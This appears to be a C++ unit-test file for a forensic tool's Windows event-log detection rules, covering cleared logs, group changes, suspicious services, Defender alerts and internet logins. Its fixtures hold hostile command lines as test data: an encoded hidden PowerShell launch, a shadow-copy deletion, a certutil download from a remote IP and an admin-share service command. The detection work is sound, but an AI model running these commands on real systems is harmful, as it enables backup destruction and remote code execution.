#include "collectors/logs/eventrules.h"

#include <gtest/gtest.h>

#include <memory>
#include <string>
#include <vector>

#include "collect/primitives.h"
#include "collectors/eventxml.h"
#include "engine/run.h"

namespace {

using list = std::vector<std::string>;
using pairs = std::vector<std::pair<std::string, std::string>>;

const std::string T = "2024-05-02T08:15:30.1234567Z";
const std::string encoded = "powershell.exe -nop -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA";

const windowsPlace& machine() {
  static const windowsPlace at = placeFrom([](const std::string&) { return std::string(); });
  return at;
}

struct outcome {
  bool kept = false;
  list leads;
  std::vector<login> logins;
};

outcome judge(const std::string& xml) {
  auto r = std::make_shared<run>(options{});
  auto e = readEvent(xml);
  EXPECT_TRUE(e.has_value()) << xml;
  outcome o;
  if (!e) return o;
  o.kept = look(*r, o.logins, *e, machine());
  o.leads = leadLines(*r);
  return o;
}

std::string service(const std::string& name, const std::string& image) {
  return eventXML({.provider = "Service Control Manager",
                   .id = "7045",
                   .channel = "System",
                   .sid = "S-1-5-18",
                   .data = {{"ServiceName", name},
                            {"ImagePath", image},
                            {"ServiceType", "user mode service"},
                            {"StartType", "demand start"},
                            {"AccountName", "LocalSystem"}}});
}

std::string scriptBlock(const std::string& text, const std::string& path) {
  return eventXML({.provider = "Microsoft-Windows-PowerShell",
                   .id = "4104",
                   .channel = "Microsoft-Windows-PowerShell/Operational",
                   .sid = "S-1-5-21-1-2-3-1001",
                   .data = {{"MessageNumber", "1"},
                            {"MessageTotal", "1"},
                            {"ScriptBlockText", text},
                            {"ScriptBlockId", "5d1c3c4a-2d4e-4d7f-9f0a-8b1c2d3e4f50"},
                            {"Path", path}}});
}

// A member added to a group: 4728 for a global group, 4732 a local one, 4756 a universal one.
std::string groupMember(const std::string& id, const std::string& member, const std::string& group) {
  return eventXML({.id = id,
                   .data = {{"MemberName", member},
                            {"MemberSid", "S-1-5-21-1-2-3-1107"},
                            {"TargetUserName", group},
                            {"TargetDomainName", "CORP"},
                            {"TargetSid", "S-1-5-21-1-2-3-512"},
                            {"SubjectUserSid", "S-1-5-21-1-2-3-500"},
                            {"SubjectUserName", "admin"},
                            {"SubjectDomainName", "CORP"},
                            {"SubjectLogonId", "0x3e7a1"},
                            {"PrivilegeList", "-"}}});
}

std::string subscription(const pairs& data) {
  return eventXML({.provider = "Microsoft-Windows-WMI-Activity",
                   .id = "5861",
                   .channel = "Microsoft-Windows-WMI-Activity/Operational",
                   .sid = "S-1-5-18",
                   .data = data});
}

std::string defender(const std::string& id, const std::string& provider, const std::string& threat) {
  pairs data = {{"Product Name", "Microsoft Defender Antivirus"}, {"Product Version", "4.18.24030.9"}};
  if (!threat.empty()) {
    data.push_back({"Threat Name", threat});
    data.push_back({"Path", "file:_C:\\Users\\bob\\Downloads\\invoice.exe"});
  }
  return eventXML({.provider = provider,
                   .id = id,
                   .channel = "Microsoft-Windows-Windows Defender/Operational",
                   .data = data});
}

}  // namespace

TEST(Look, RulesByEventID) {
  const std::string cleared =
      "<LogFileCleared xmlns='http://manifests.microsoft.com/win/2004/08/windows/eventlog'>"
      "<SubjectUserName>bob</SubjectUserName><SubjectDomainName>CORP</SubjectDomainName>"
      "<Channel>System</Channel><BackupPath></BackupPath></LogFileCleared>";
  const std::string rdp = [](const std::string& from) {
    return "<EventXML xmlns='Event_NS'><Param1>admin</Param1><Param2>CORP</Param2><Param3>" + from +
           "</Param3></EventXML>";
  }("185.220.101.4");
  struct {
    std::string what, xml;
    bool kept;
    list leads;
  } cases[] = {
      {"a cleared System log names the system file",
       eventXML(
           {.provider = "Microsoft-Windows-Eventlog", .id = "104", .channel = "System", .userData = cleared}),
       true,
       {"high | Event log that was cleared | events-system.jsonl | " + T + " System by bob"}},
      {"a cleared Sysmon log: the System log's event names the log that was cleared",
       eventXML({.provider = "Microsoft-Windows-Eventlog",
                 .id = "104",
                 .channel = "System",
                 .userData = std::string(cleared).replace(cleared.find(">System<"), 8,
                                                          ">Microsoft-Windows-Sysmon/Operational<")}),
       true,
       {"high | Event log that was cleared | events-system.jsonl | " + T +
        " Microsoft-Windows-Sysmon/Operational by bob"}},
      {"data that claims another ID and time is judged by the event's own",
       eventXML({.provider = "Microsoft-Windows-Eventlog",
                 .id = "4625",
                 .data = {{"EventID", "1102"}, {"TimeCreated", "2001-01-01T00:00:00.0000000Z"}},
                 .userData = "<X><EventID>104</EventID></X>"}),
       true,
       {}},
      {"a cleared Security log without a subject names the event's account",
       eventXML({.provider = "Microsoft-Windows-Eventlog", .id = "1102", .sid = "S-1-5-21-1-2-3-500"}),
       true,
       {"high | Event log that was cleared | events-security.jsonl | " + T +
        " Security by S-1-5-21-1-2-3-500"}},
      {"a cleared log with neither",
       eventXML({.provider = "Microsoft-Windows-Eventlog", .id = "1102"}),
       true,
       {"high | Event log that was cleared | events-security.jsonl | " + T + " Security by "}},
      {"the older PowerShell log: the engine's details hold an encoded command",
       eventXML({.provider = "PowerShell",
                 .id = "400",
                 .channel = "Windows PowerShell",
                 .data = {{"", "Available"},
                          {"", "None"},
                          {"", "\tNewEngineState=Available\n\tHostName=ConsoleHost\n\tHostApplication=" +
                                   encoded}}}),
       true,
       {"high | PowerShell that runs an encoded PowerShell command | events-powershell.jsonl | " + T +
        " NewEngineState=Available\n\tHostName=ConsoleHost\n\tHostApplication=" + encoded}},
      {"the older PowerShell log without anything odd",
       eventXML({.provider = "PowerShell",
                 .id = "400",
                 .channel = "Windows PowerShell",
                 .data = {{"", "Available"}, {"", "HostApplication=powershell.exe"}}}),
       true,
       {}},
      {"a new account",
       eventXML({.id = "4720", .data = {{"TargetUserName", "eve"}, {"SubjectUserName", "admin"}}}),
       true,
       {"medium | New account | events-security.jsonl | " + T + " eve by admin"}},
      {"a member without a name is shown by its identifier",
       eventXML({.id = "4732",
                 .data = {{"MemberName", "-"},
                          {"MemberSid", "S-1-5-21-1-2-3-1005"},
                          {"TargetUserName", "Administrators"},
                          {"SubjectUserName", "admin"}}}),
       true,
       {"medium | Account added to a group | events-security.jsonl | " + T +
        " S-1-5-21-1-2-3-1005 to Administrators by admin"}},
      {"a member added to a global group",
       groupMember("4728", "CN=eve,CN=Users,DC=corp,DC=example", "Domain Admins"),
       true,
       {"medium | Account added to a group | events-security.jsonl | " + T +
        " CN=eve,CN=Users,DC=corp,DC=example to Domain Admins by admin"}},
      {"a member added to a universal group",
       groupMember("4756", "CN=eve,CN=Users,DC=corp,DC=example", "Enterprise Admins"),
       true,
       {"medium | Account added to a group | events-security.jsonl | " + T +
        " CN=eve,CN=Users,DC=corp,DC=example to Enterprise Admins by admin"}},
      {"a member removed from a global group is no rule's",
       groupMember("4729", "CN=eve,CN=Users,DC=corp,DC=example", "Domain Admins"),
       true,
       {}},
      {"a WMI consumer without a possible cause is shown by itself",
       subscription({{"Namespace", "//./root/subscription"},
                     {"ESS", "Updater"},
                     {"CONSUMER", "CommandLineEventConsumer=\"Updater\""},
                     {"PossibleCause", "-"}}),
       true,
       {"medium | New WMI subscription | events-system.jsonl | " + T +
        " CommandLineEventConsumer=\"Updater\""}},
      {"Windows' own WMI consumer named only in the possible cause",
       subscription({{"Namespace", "//./root/subscription"},
                     {"ESS", "SCM Event Log Filter"},
                     {"PossibleCause",
                      "Binding EventFilter: instance of __EventFilter { Name = \"SCM Event Log Filter\"; }; "
                      "Perm. Consumer: NTEventLogEventConsumer=\"SCM Event Log Consumer\""}}),
       true,
       {}},
      {"Windows' own WMI consumer",
       eventXML({.provider = "Microsoft-Windows-WMI-Activity",
                 .id = "5861",
                 .channel = "Microsoft-Windows-WMI-Activity/Operational",
                 .data = {{"Namespace", "//./root/subscription"},
                          {"CONSUMER", "NTEventLogEventConsumer=\"SCM Event Log Consumer\""},
                          {"PossibleCause", "Binding EventFilter: ..."}}}),
       true,
       {}},
      {"another WMI consumer",
       eventXML({.provider = "Microsoft-Windows-WMI-Activity",
                 .id = "5861",
                 .channel = "Microsoft-Windows-WMI-Activity/Operational",
                 .data = {{"CONSUMER", "CommandLineEventConsumer=\"Updater\""},
                          {"PossibleCause",
                           "CommandLineTemplate = \"cmd.exe /c " + std::string(400, 'x') + "\""}}}),
       true,
       {"medium | New WMI subscription | events-system.jsonl | " + T + " " +
        ("CommandLineTemplate = \"cmd.exe /c " + std::string(400, 'x')).substr(0, 300) + "\u2026"}},
      {"a past command that deletes backups",
       eventXML({.id = "4688",
                 .data = {{"SubjectUserName", "admin"},
                          {"CommandLine", "vssadmin.exe delete shadows /all /quiet"}}}),
       true,
       {"high | Past command that deletes backups or turns recovery off | events-security.jsonl | " + T +
        " admin: vssadmin.exe delete shadows /all /quiet"}},
      {"an ordinary past command",
       eventXML({.id = "4688", .data = {{"SubjectUserName", "admin"}, {"CommandLine", "notepad.exe a.txt"}}}),
       true,
       {}},
      {"remote desktop from the internet",
       eventXML({.provider = "Microsoft-Windows-TerminalServices-RemoteConnectionManager",
                 .id = "1149",
                 .channel = "Microsoft-Windows-TerminalServices-RemoteConnectionManager/Operational",
                 .userData = rdp}),
       true,
       {"high | Remote desktop connection from the internet | events-security.jsonl | " + T +
        " admin from 185.220.101.4"}},
      {"remote desktop from the office",
       eventXML({.id = "1149",
                 .userData = "<EventXML><Param1>admin</Param1><Param3>192.168.1.20</Param3></EventXML>"}),
       true,
       {}},
      {"a service that runs a command through the admin share",
       service("BTOBTO",
               "%COMSPEC% /Q /c echo dir > \\\\127.0.0.1\\C$\\__output 2^>^&1 > %TEMP%\\execute.bat"),
       true,
       {"high | Installed service that runs a command or comes from a temporary folder | events-system.jsonl "
        "| " +
        T + " BTOBTO: %COMSPEC% /Q /c echo dir > \\\\127.0.0.1\\C$\\__output 2^>^&1 > %TEMP%\\execute.bat"}},
      {"a service from a user's downloads",
       service("Updater", "\"C:\\Users\\bob\\Downloads\\upd.exe\" -svc"),
       true,
       {"high | Installed service that runs a command or comes from a temporary folder | events-system.jsonl "
        "| " +
        T + " Updater: \"C:\\Users\\bob\\Downloads\\upd.exe\" -svc"}},
      {"a service from the Windows temporary folder",
       service("tmpsvc", "C:\\Windows\\Temp\\x.exe"),
       true,
       {"high | Installed service that runs a command or comes from a temporary folder | events-system.jsonl "
        "| " +
        T + " tmpsvc: C:\\Windows\\Temp\\x.exe"}},
      {"an older service installation names its program ServiceFileName",
       eventXML({.provider = "Service Control Manager",
                 .id = "7045",
                 .channel = "System",
                 .data = {{"ServiceName", "Updater"},
                          {"ServiceFileName", "C:\\Users\\bob\\AppData\\Local\\Temp\\upd.exe"},
                          {"ServiceType", "user mode service"},
                          {"ServiceStartType", "auto start"},
                          {"ServiceAccount", "LocalSystem"}}}),
       true,
       {"high | Installed service that runs a command or comes from a temporary folder | events-system.jsonl "
        "| " +
        T + " Updater: C:\\Users\\bob\\AppData\\Local\\Temp\\upd.exe"}},
      {"ImagePath comes before ServiceFileName",
       eventXML({.provider = "Service Control Manager",
                 .id = "7045",
                 .channel = "System",
                 .data = {{"ServiceName", "vmci"},
                          {"ImagePath", "C:\\Windows\\System32\\drivers\\vmci.sys"},
                          {"ServiceFileName", "C:\\Users\\bob\\Downloads\\upd.exe"}}}),
       true,
       {"low | Installed services | events-system.jsonl | " + T +
        " vmci: C:\\Windows\\System32\\drivers\\vmci.sys"}},
      {"a driver of the system folder",
       service("vmci", "C:\\Windows\\System32\\drivers\\vmci.sys"),
       true,
       {"low | Installed services | events-system.jsonl | " + T +
        " vmci: C:\\Windows\\System32\\drivers\\vmci.sys"}},
      {"a script block below the Windows folder, in another letter case",
       scriptBlock("Get-Item .", "c:\\windows\\system32\\WindowsPowerShell\\v1.0\\Modules\\a.psm1"),
       false,
       {}},
      {"the same script block with an encoded command",
       scriptBlock(encoded, "C:\\Windows\\system32\\x.ps1"),
       true,
       {"high | PowerShell script that runs an encoded PowerShell command | events-powershell.jsonl | " + T +
        " S-1-5-21-1-2-3-1001 " + encoded}},
      {"a script block without a path", scriptBlock("Get-Item .", ""), true, {}},
      {"a script block elsewhere", scriptBlock("Get-Item .", "C:\\Users\\bob\\a.ps1"), true, {}},
      {"the virus scanner switched off",
       defender("5001", "Microsoft-Windows-Windows Defender", ""),
       true,
       {"high | Virus scanner was switched off | events-security.jsonl | " + T + " event 5001"}},
      {"the scanning switched off",
       defender("5010", "Microsoft-Windows-Windows Defender", ""),
       true,
       {"high | Virus scanner was switched off | events-security.jsonl | " + T + " event 5010"}},
      {"the virus scanning switched off",
       defender("5012", "Microsoft-Windows-Windows Defender", ""),
       true,
       {"high | Virus scanner was switched off | events-security.jsonl | " + T + " event 5012"}},
      {"a changed setting of the scanner is no rule's",
       defender("5004", "Microsoft-Windows-Windows Defender", ""),
       true,
       {}},
      {"the same event from another provider", defender("5001", "Other Antivirus", ""), true, {}},
      {"a detection",
       defender("1116", "Microsoft-Windows-Windows Defender", "Trojan:Win32/Wacatac.B!ml"),
       true,
       {"high | Virus scanner found something | events-security.jsonl | " + T +
        " Trojan:Win32/Wacatac.B!ml in file:_C:\\Users\\bob\\Downloads\\invoice.exe"}},
      {"a detection of the older engine",
       defender("1006", "Microsoft-Windows-Windows Defender", "Trojan:Win32/Wacatac.B!ml"),
       true,
       {"high | Virus scanner found something | events-security.jsonl | " + T +
        " Trojan:Win32/Wacatac.B!ml in file:_C:\\Users\\bob\\Downloads\\invoice.exe"}},
      {"an action of the older engine",
       defender("1007", "Microsoft-Windows-Windows Defender", "Trojan:Win32/Wacatac.B!ml"),
       true,
       {"high | Virus scanner found something | events-security.jsonl | " + T +
        " Trojan:Win32/Wacatac.B!ml in file:_C:\\Users\\bob\\Downloads\\invoice.exe"}},
      {"an action taken on a detection",
       defender("1117", "Microsoft-Windows-Windows Defender", "Trojan:Win32/Wacatac.B!ml"),
       true,
       {"high | Virus scanner found something | events-security.jsonl | " + T +
        " Trojan:Win32/Wacatac.B!ml in file:_C:\\Users\\bob\\Downloads\\invoice.exe"}},
      {"a failed action is no rule's",
       defender("1008", "Microsoft-Windows-Windows Defender", "Trojan:Win32/Wacatac.B!ml"),
       true,
       {}},
      {"a detection without a threat name",
       defender("1116", "Microsoft-Windows-Windows Defender", ""),
       true,
       {}},
      {"a Sysmon process start with a download",
       eventXML({.provider = "Microsoft-Windows-Sysmon",
                 .id = "1",
                 .channel = "Microsoft-Windows-Sysmon/Operational",
                 .sid = "S-1-5-18",
                 .data = {{"RuleName", "-"},
                          {"UtcTime", "2024-05-02 08:15:30.123"},
                          {"Image", "C:\\Windows\\System32\\certutil.exe"},
                          {"CommandLine", "certutil.exe -urlcache -split -f http://198.51.100.7/a.exe a.exe"},
                          {"User", "CORP\\bob"},
                          {"ParentImage", "C:\\Windows\\System32\\cmd.exe"}}}),
       true,
       {"high | Past command that uses a Windows tool to run remote code | events-sysmon.jsonl | " + T +
        " CORP\\bob: certutil.exe -urlcache -split -f http://198.51.100.7/a.exe a.exe"}},
      {"an event no rule knows", eventXML({.id = "4634", .data = {{"TargetUserName", "bob"}}}), true, {}},
  };
  for (const auto& c : cases) {
    outcome o = judge(c.xml);
    EXPECT_EQ(o.kept, c.kept) << c.what;
    EXPECT_EQ(o.leads, c.leads) << c.what;
    EXPECT_TRUE(o.logins.empty()) << c.what;
  }
}

TEST(Look, LoginsAndTheirLeads) {
  struct {
    std::string what, xml;
    bool kept;
    list leads;
    std::string user, from, line;  // of the login; line "" when none is recorded
  } cases[] = {
      {"remote desktop from the internet",
       logonXML(T, "10", "bob", "185.220.101.4"),
       true,
       {"high | Remote desktop login from the internet | events-security.jsonl | " + T +
        " bob from 185.220.101.4"},
       "CORP\\bob",
       "185.220.101.4",
       "type 10"},
      {"remote desktop from the office",
       logonXML(T, "10", "bob", "192.168.1.20"),
       true,
       {},
       "CORP\\bob",
       "192.168.1.20",
       "type 10"},
      {"a network login from the internet",
       logonXML(T, "3", "bob", "2001:db8:1::5"),
       true,
       {"medium | Login from the internet | events-security.jsonl | " + T +
        " bob from 2001:db8:1::5, type 3"},
       "CORP\\bob",
       "2001:db8:1::5",
       "type 3"},
      {"a console login without an address",
       logonXML(T, "2", "bob", "-"),
       true,
       {},
       "CORP\\bob",
       "",
       "type 2"},
      {"a service", logonXML(T, "5", "svc", "185.220.101.4"), false, {}, "", "", ""},
      {"the system's own", logonXML(T, "0", "SYSTEM", "-"), false, {}, "", "", ""},
      {"a computer account", logonXML(T, "3", "WS02$", "185.220.101.4"), false, {}, "", "", ""},
      {"the system account", logonXML(T, "2", "SYSTEM", "-", "S-1-5-18"), false, {}, "", "", ""},
      {"a window manager session", logonXML(T, "2", "DWM-1", "-", "S-1-5-90-0-1"), false, {}, "", "", ""},
      {"a font driver session", logonXML(T, "2", "UMFD-0", "-", "S-1-5-96-0-0"), false, {}, "", "", ""},
  };
  for (const auto& c : cases) {
    outcome o = judge(c.xml);
    EXPECT_EQ(o.kept, c.kept) << c.what;
    EXPECT_EQ(o.leads, c.leads) << c.what;
    if (c.line.empty()) {
      EXPECT_TRUE(o.logins.empty()) << c.what;
      continue;
    }
    ASSERT_EQ(o.logins.size(), 1u) << c.what;
    const login& l = o.logins[0];
    EXPECT_EQ(l.Time, T) << c.what;
    EXPECT_EQ(l.Type, "login") << c.what;
    EXPECT_EQ(l.User, c.user) << c.what;
    EXPECT_EQ(l.From, c.from) << c.what;
    EXPECT_EQ(l.Line, c.line) << c.what;
    EXPECT_EQ(l.Result, "") << c.what;
  }
  // The backslash stands without a domain.
  auto r = std::make_shared<run>(options{});
  auto e = readEvent(logonXML(T, "2", "bob", "-"));
  (*e).erase("TargetDomainName");
  std::vector<login> logins;
  EXPECT_TRUE(look(*r, logins, *e, machine()));
  EXPECT_EQ(logins.at(0).User, "\\bob");
}

TEST(Look, RepeatedFindingsMergeIntoOneLead) {
  auto r = std::make_shared<run>(options{});
  for (int i = 0; i < 45; ++i) {
    auto e = readEvent(service("drv" + std::to_string(i), "C:\\Windows\\System32\\drivers\\d.sys"));
    std::vector<login> logins;
    EXPECT_TRUE(look(*r, logins, *e, machine()));
  }
  auto leads = r->leads.sorted();
  ASSERT_EQ(leads.size(), 1u);
  EXPECT_EQ(leads[0].Title, "Installed services");
  EXPECT_EQ(leads[0].Evidence.size(), 40u);
}
